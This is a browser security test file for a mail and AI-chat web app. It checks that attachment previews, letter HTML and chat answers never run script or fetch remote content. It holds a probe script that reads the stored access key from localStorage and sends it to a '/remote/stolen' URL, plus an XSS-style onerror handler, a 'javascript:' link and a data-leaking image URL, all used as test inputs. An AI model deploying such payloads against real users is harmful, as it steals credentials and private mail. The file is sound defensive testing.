// Content from outside in Chromium: attachments whose type would run script,
// and whatever a probe of theirs would try (run as the page, read the key,
// send it out) never happens.
import { afterAll, beforeAll, beforeEach, describe, expect, inject, it } from "vitest";
import { chatBehaviour, deliverLetter, remoteRequests, resetBackend } from "./backend.ts";
import { CONTENT_POLICY } from "../tools/contentPolicy.ts";
import { DESKTOP, openSession, signIn, type Page, type Session } from "./browser.ts";
import { ACCESS_KEY_STORAGE_KEY } from "../core/names.ts";

const baseUrl = inject("baseUrl");

/** A script that, if it ever ran, would mark the page and send the key to the sender's server. */
const PROBE = `<script>
  try { parent.__probeRan = (parent.__probeRan || 0) + 1; } catch (e) {}
  window.__probeRan = 1;
  new Image().src = "${baseUrl}/remote/stolen?key=" + encodeURIComponent(localStorage.getItem("${ACCESS_KEY_STORAGE_KEY}"));
</script><p>Счёт</p>`;

interface ProbeState {
  ran: unknown;
  remote: string[];
}

async function probeState(page: Page): Promise<ProbeState> {
  const ran = await page.evaluate(() => (window as unknown as { __probeRan?: number }).__probeRan ?? null);
  return { ran, remote: await remoteRequests(baseUrl) };
}

describe("hostile content", () => {
  let session: Session;
  let page: Page;
  beforeAll(async () => {
    session = await openSession(DESKTOP);
    page = await session.context.newPage();
    await resetBackend(baseUrl);
    await signIn(page, baseUrl);
  });
  afterAll(() => session.close());
  beforeEach(() => resetBackend(baseUrl));

  // (The tools' own evaluation is exempt from the policy, so "no eval" is read from the policy text.)
  it("keeps the host page under its policy: no inline script or handler, no plugins", async () => {
    await page.goto(`${baseUrl}/mail`);
    await page.locator(".frame .sidebar").waitFor();
    const seen = await page.evaluate(async () => {
      const violations: string[] = [];
      Object.assign(window, { __violations: violations });
      document.addEventListener("securitypolicyviolation", (event) => violations.push(event.effectiveDirective));
      const script = document.createElement("script");
      script.textContent = "window.__inlineRan = 1";
      document.head.append(script);
      const handler = document.createElement("img");
      handler.setAttribute("onerror", "window.__inlineRan = 2");
      handler.src = "data:,not-an-image";
      document.body.append(handler);
      const plugin = document.createElement("object");
      plugin.data = "/favicon.svg";
      document.body.append(plugin);
      await new Promise((resolve) => setTimeout(resolve, 0));
      return {
        policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute("content"),
        ran: (window as unknown as { __inlineRan?: number }).__inlineRan ?? null,
        violations,
      };
    });
    expect(seen.policy).toBe(CONTENT_POLICY);
    expect(seen.ran).toBeNull();
    await expect.poll(() => page.evaluate(() => (window as unknown as { __inlineRan?: number }).__inlineRan ?? null)).toBeNull();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations))
      .toEqual(expect.arrayContaining(["script-src-elem", "script-src-attr", "object-src"]));
  });

  it.each([
    ["Счёт.pdf", "text/html", "pdf"],
    ["Счёт.pdf", "image/svg+xml", "pdf"],
    ["Счёт.pdf", "application/xhtml+xml", "pdf"],
    ["заметка.html", "text/html", "text"],
    ["данные.xml", "text/xml", "text"],
  ])("previews %s sent as %s without running its script (%s)", async (filename, type, kind) => {
    const letter = await deliverLetter(baseUrl, { subject: "Счёт на оплату", files: [{ filename, content_type: type, text: PROBE }] });
    await page.goto(`${baseUrl}/mail/${letter.id}`);
    await page.getByRole("button", { name: new RegExp(`^${filename.replace(".", "\\.")}`) }).click();
    const body = page.getByRole("dialog", { name: filename }).locator(`.attachment-preview-body.${kind}`);
    await body.waitFor();
    if (kind === "pdf") {
      const address = await body.locator("iframe").getAttribute("src");
      expect(address).toMatch(/^blob:/);
      // The frame's document is whatever the address holds: a PDF, never the server's type.
      expect(await page.evaluate(async (source) => (await (await fetch(source)).blob()).type, address!)).toBe("application/pdf");
      const frame = page.frames().find((candidate) => candidate.url() === address);
      await frame?.waitForLoadState("load");
    } else {
      await body.locator("pre").getByText("localStorage.getItem", { exact: false }).waitFor();
    }
    expect(await probeState(page)).toEqual({ ran: null, remote: [] });
    await page.keyboard.press("Escape");
  });

  it("keeps a letter's !important overlay static and counts its SVG picture as remote content", async () => {
    const letter = await deliverLetter(baseUrl, {
      subject: "Важное уведомление",
      body_html: `<style>.veil{position:fixed!important;inset:0;z-index:99}</style><div class="veil" style="position:absolute !important">Оверлей</div>
<svg width="20" height="20"><image href="${baseUrl}/remote/svg.png" width="20" height="20"></image></svg>
<svg><a xlink:href="https://example.org/svg-link"><text y="12">ссылка</text></a></svg>`,
    });
    await page.goto(`${baseUrl}/mail/${letter.id}`);
    const frame = page.frameLocator("iframe.letter-frame");
    await frame.getByText("Оверлей").waitFor();
    expect(await frame.locator(".veil").evaluate((element) => getComputedStyle(element).position)).toBe("static");
    expect(await remoteRequests(baseUrl)).toEqual([]);
    // The SVG link opens outside, and the frame stays on the letter.
    await session.context.route("https://example.org/**", (route) => route.fulfill({ contentType: "text/plain", body: "outside" }));
    const opened = session.context.waitForEvent("page");
    await frame.getByText("ссылка").click();
    const tab = await opened;
    await tab.waitForURL("https://example.org/svg-link");
    await tab.close();
    expect(await page.evaluate(() => (document.querySelector("iframe.letter-frame") as HTMLIFrameElement).contentWindow?.location.href)).toBe("about:srcdoc");
    await page.getByRole("button", { name: "Показать внешние картинки" }).click();
    await expect.poll(() => remoteRequests(baseUrl)).toEqual(["/remote/svg.png"]);
  });

  /** Asks the chat one question and waits for the whole given answer. */
  async function answered(answer: string) {
    await chatBehaviour(baseUrl, { piece_ms: 0, answer });
    await page.goto(`${baseUrl}/chat`);
    await page.getByRole("button", { name: "Новый чат" }).first().click();
    const input = page.getByRole("textbox", { name: "Спроси что-нибудь…" });
    await input.fill("Что в почте?");
    await input.press("Enter");
    const message = page.locator(".message-assistant").last();
    await message.locator(".download-answer").waitFor({ timeout: 30_000 });
    return message;
  }

  it("fetches no remote picture of an answer until the user asks, and names its host", async () => {
    const message = await answered(`Готово.\n\n![](${baseUrl}/remote/leak.png?q=letter-text)\n\nВсё.`);
    expect(await message.locator("img").count()).toBe(0);
    expect(await remoteRequests(baseUrl)).toEqual([]);
    await message.getByRole("button", { name: `Показать картинку с ${new URL(baseUrl).host}` }).click();
    await expect.poll(() => remoteRequests(baseUrl)).toEqual(["/remote/leak.png?q=letter-text"]);
  });

  it("shows a link with a refused address as text, and clicking it keeps the page", async () => {
    const message = await answered("Нажми [сюда](javascript:alert(1)) или [туда](https://example.org/ok).");
    await page.evaluate(() => Object.assign(window, { __samePage: true }));
    await message.getByText("сюда").click();
    expect(await message.locator("a").allTextContents()).toEqual(["туда"]);
    expect(await page.evaluate(() => (window as unknown as { __samePage?: boolean }).__samePage ?? false)).toBe(true);
  });

  it.each([
    ["4000 nested quotes", `${">".repeat(4000)} глубоко`, "глубоко"],
    ["a 224 KB table", `| a | b |\n|---|---|\n${"| ячейка | ячейка |\n".repeat(11_200)}`, "Ответ очень длинный — показан без оформления."],
  ])("draws an answer of %s and stays usable", async (_name, answer, shown) => {
    const message = await answered(answer);
    await message.getByText(shown, { exact: false }).first().waitFor();
    const input = page.getByRole("textbox", { name: "Спроси что-нибудь…" });
    await input.fill("ещё вопрос");
    expect(await input.inputValue()).toBe("ещё вопрос");
    expect(await page.locator(".crash-screen").count()).toBe(0);
  });
});
